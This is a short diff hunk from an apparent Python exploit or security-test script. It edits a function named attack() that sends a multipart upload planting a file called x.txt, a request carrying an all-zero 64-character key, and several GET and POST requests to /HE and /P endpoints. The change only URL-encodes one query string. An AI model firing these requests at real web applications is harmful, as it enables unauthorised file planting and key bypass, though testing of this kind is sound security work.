@@ -61,7 +61,7 @@ def attack(opened):
     upload = ("--b0\r\nContent-Disposition: form-data; name=\"TUploadAnswerItemX4_401\"; filename=\"x.txt\"\r\n"
               "Content-Type: text/plain\r\n\r\nplanted\r\n--b0--\r\n")
     for method, target, body, kind in [
-            ("GET", "/HE?" + address.query, None, None),
+            ("GET", "/HE?" + urllib.parse.quote(address.query, safe="=&/:"), None, None),
             ("GET", "/P?P=10&D=x", None, None),
             ("GET", "/HE?P=10&D=x&Key=" + "0" * 64, None, None),
             ("POST", "/HE?P=30&D=x", finish_body, "application/x-www-form-urlencoded"),
